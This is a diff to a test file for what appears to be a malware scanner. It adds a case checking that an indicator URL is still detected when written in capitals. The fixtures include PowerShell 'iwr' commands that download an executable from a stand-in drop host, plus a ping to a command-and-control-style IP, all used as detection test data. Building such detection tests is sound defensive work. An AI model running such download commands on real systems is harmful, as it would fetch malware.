@@ -69,6 +69,7 @@ describe('matchBuffer runs its stages in their fixed order', () => {
     ['dl.ps1', 'iwr http://drop.example.net/x.exe; ping 10.9.8.7',
       ['ostrane-heuristic:program:Program (review)', 'ostrane-ioc:strong:Malware: Url.Drop', 'ostrane-ioc:strong:Malware: Ip.C2'],
       'indicators in a PowerShell script are strong'],
+    ['up.ps1', 'iwr HTTP://Drop.Example.NET/x.exe', ['ostrane-heuristic:program:Program (review)', 'ostrane-ioc:strong:Malware: Url.Drop'], 'a listed URL in capitals'],
     ['readme.ps1', 'http://drop.example.net/x.exe', ['ostrane-heuristic:program:Program (review)', 'ostrane-ioc:review:Mentions a known malware URL'], 'a script named readme is a document'],
     ['bin.dat', Buffer.concat([Buffer.from('evil.com'), Buffer.alloc(4), Buffer.from('open sesame')]), [], 'no text checks on a file with a NUL byte'],
   ];
